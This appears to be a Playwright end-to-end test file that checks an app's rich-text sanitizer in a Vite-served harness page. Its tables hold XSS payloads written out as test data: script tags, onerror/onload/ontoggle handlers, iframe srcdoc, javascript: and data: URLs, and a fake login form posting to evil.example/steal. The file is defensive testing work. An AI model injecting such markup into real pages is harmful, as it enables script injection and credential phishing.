/*
 * Feeds markup to the cleaner inside a harness page and judges the result by what it does once it
 * is in the document. One Vite server is started for the whole file, and its address is kept in a
 * shared variable that is set before the first test. A test opens the harness, passes its markup
 * to showCleaned and gets back a plain report, on which the assertions work. The tables of cases
 * are turned into separate tests, so every case starts on a freshly loaded page.
 */
import { createServer, type ViteDevServer } from 'vite'
import { fileURLToPath } from 'node:url'
import { expect, freePort, test, type Page } from './fixtures/demo-server'

// The app's one cleaner of server rich text, in a real Chromium (served by a
// Vite dev server, whose own host is the mall's: https://localhost pages are
// the allowed web pages here). Hostile markup is cleaned and then put live
// into the page, where it must run nothing and hold no control.

const ROOT = fileURLToPath(new URL('../..', import.meta.url))

let vite: ViteDevServer
let harnessUrl: string

test.beforeAll(async () => {
  // The separate cache directory keeps this server from disturbing the project's own Vite cache.
  // Naming dompurify and the harness entry up front lets Vite bundle them at the start; a
  // dependency found later could reload the page in the middle of a test.
  vite = await createServer({
    root: ROOT,
    configFile: `${ROOT}/vite.config.ts`,
    cacheDir: '/tmp/vite-rich-text-harness',
    logLevel: 'error',
    optimizeDeps: { include: ['dompurify'], entries: ['tests/e2e/fixtures/rich-text-harness.ts'] },
    server: { host: 'localhost', port: await freePort(), strictPort: false, hmr: false },
  })
  await vite.listen()
  // With strictPort off, Vite moves to another port if the chosen one has been taken meanwhile.
  // The address is therefore read back after listen and not built from the requested port.
  harnessUrl = `${vite.resolvedUrls!.local[0]}tests/e2e/fixtures/rich-text-harness.html`
})

test.afterAll(async () => {
  // If createServer failed, vite is still undefined; the optional call keeps this hook from adding
  // a second error.
  await vite?.close()
})

async function openHarness(page: Page) {
  // Hostile pictures point nowhere real; answer them at once.
  await page.route('https://evil.example/**', (route) => route.fulfill({ status: 404, body: '' }))
  await page.goto(harnessUrl)
  // The title is the harness's sign that its functions can be called. The long timeout covers the
  // first load, when Vite still has to transform the modules.
  await expect(page).toHaveTitle('ready', { timeout: 20_000 })
}

/** Cleans the markup, puts the result live into the page, and reports what it did there. */
async function showCleaned(page: Page, html: string, fn: 'clean' | 'cleanWithoutPages' = 'clean') {
  // The callback runs in the browser and cannot see variables of the test, so the markup and the
  // function name are handed over as an argument. For the same reason it returns plain strings and
  // numbers, not elements.
  return page.evaluate(
    async ({ html, fn }) => {
      const w = window as any
      const cleaned: string = w.harness[fn](html)
      const box = document.createElement('div')
      // A script element inserted through innerHTML does not run, so "ran" alone would miss one
      // that was left in. The count of controls therefore includes script.
      box.innerHTML = cleaned
      document.body.append(box)
      // Pictures fail, handlers would fire, scripts would run.
      await new Promise((done) => setTimeout(done, 300))
      // Attributes of every element inside the box are gathered as name=value, so handlers can be
      // found by the start of the text and script addresses anywhere in it.
      const attrs = Array.from(box.querySelectorAll('*')).flatMap((el) =>
        Array.from(el.attributes).map((a) => `${a.name}=${a.value}`),
      )
      const result = {
        ran: w.__ran ?? null,
        controls: box.querySelectorAll(
          'input, textarea, select, option, button, label, form, fieldset, script, iframe, object, embed, [contenteditable]',
        ).length,
        handlers: attrs.filter((a) => /^on/i.test(a)),
        scriptAddresses: attrs.filter((a) => /javascript:/i.test(a)),
        text: box.textContent,
        links: Array.from(box.querySelectorAll('a')).map((a) => ({
          href: a.getAttribute('href'),
          target: a.getAttribute('target'),
        })),
        styles: Array.from(box.querySelectorAll('[style]')).map((el) => el.getAttribute('style')),
      }
      // The box is removed only after the report is built, as all its values are read from the
      // live elements.
      box.remove()
      return result
    },
    { html, fn },
  )
}

test.describe('server rich text', () => {
  const hostile: Array<[string, string]> = [
    ['a script', '<script>window.__ran = "script"</script>'],
    ['a picture that fails', '<img src="https://evil.example/x.png" onerror="window.__ran = \'onerror\'">'],
    ['a handler on a block', '<p onmouseover="window.__ran = 1" onclick="window.__ran = 2">文字</p>'],
    ['an svg that loads', '<svg onload="window.__ran = \'svg\'"><circle r="2"></circle></svg>'],
    ['a details that opens', '<details open ontoggle="window.__ran = \'toggle\'"><summary>s</summary></details>'],
    ['a frame with its own page', '<iframe srcdoc="<script>parent.__ran = 1</script>"></iframe>'],
    ['a script address', '<a href="javascript:window.__ran = 1">点我</a>'],
    ['an object', '<object data="javascript:window.__ran = 1"></object><embed src="https://evil.example/e">'],
    ['a password box', '<p>请重新登录</p><input type="password" name="pw" autofocus onfocus="window.__ran = 1">'],
    [
      'a whole form',
      '<form action="https://evil.example/steal"><label>账号<input name="u"></label><textarea></textarea><select><option>1</option></select><button>提交</button></form>',
    ],
  ]
  for (const [name, html] of hostile) {
    test(`${name}: runs nothing and holds no control`, async ({ page }) => {
      await openHarness(page)
      // The markup stands between two plain words, which must both survive. A cleaner that threw
      // everything away would otherwise pass.
      const out = await showCleaned(page, `<div>前${html}后</div>`)
      // An empty array matches only an empty array here, so a single leftover handler or script
      // address fails the test.
      expect(out).toMatchObject({ ran: null, controls: 0, handlers: [], scriptAddresses: [] })
      expect(out.text).toContain('前')
      expect(out.text).toContain('后')
    })
  }

  test('keeps reading matter and harmless styles, drops positioning', async ({ page }) => {
    await openHarness(page)
    const out = await showCleaned(
      page,
      '<h2 style="color: red; text-align: center">标题</h2>' +
        '<div style="position: fixed; inset: 0; z-index: 99999; background: white">盖住全屏</div>' +
        '<p style="transform: translateY(-200px); font-size: 14px">上移</p>',
    )
    expect(out.text).toBe('标题盖住全屏上移')
    // Only elements that still have a style are listed. The first keeps its style whole, the fixed
    // block loses its style entirely, background included, and the third keeps its font size
    // without the transform.
    expect(out.styles).toEqual(['color: red; text-align: center', 'font-size: 14px'])
  })

  // The last value says whether the address is kept. The path that is no page has the same form as
  // the kept app page, so the form of a path alone does not decide.
  const links: Array<[string, string, boolean]> = [
    ['a web page of the mall’s own host', 'https://localhost/help/faq', true],
    ['a page of the app', '/pages/goods_details/goods_details?id=3', true],
    ['another host', 'https://evil.example/phish', false],
    ['plain http', 'http://evil.example/phish', false],
    ['a data address', 'data:text/html,<script>alert(1)</script>', false],
    ['a path that is no page', '/pages/not_there/not_there', false],
    ['a relative address', 'faq.html', false],
  ]
  for (const [name, href, kept] of links) {
    test(`a link to ${name} ${kept ? 'keeps' : 'loses'} its address`, async ({ page }) => {
      await openHarness(page)
      // Every link starts with target _top, so the result shows that the target is rewritten: a
      // kept link opens in _blank, and one that loses its address loses its target too.
      const out = await showCleaned(page, `<a href="${href}" target="_top">链接</a>`)
      expect(out.links).toEqual([kept ? { href, target: '_blank' } : { href: null, target: null }])
    })
  }

  test('without the page check no app path is kept', async ({ page }) => {
    await openHarness(page)
    // This is the same address that is kept in the table above, so the difference comes from the
    // cleaning function alone.
    const out = await showCleaned(page, '<a href="/pages/goods_details/goods_details?id=3">x</a>', 'cleanWithoutPages')
    expect(out.links).toEqual([{ href: null, target: null }])
  })
})
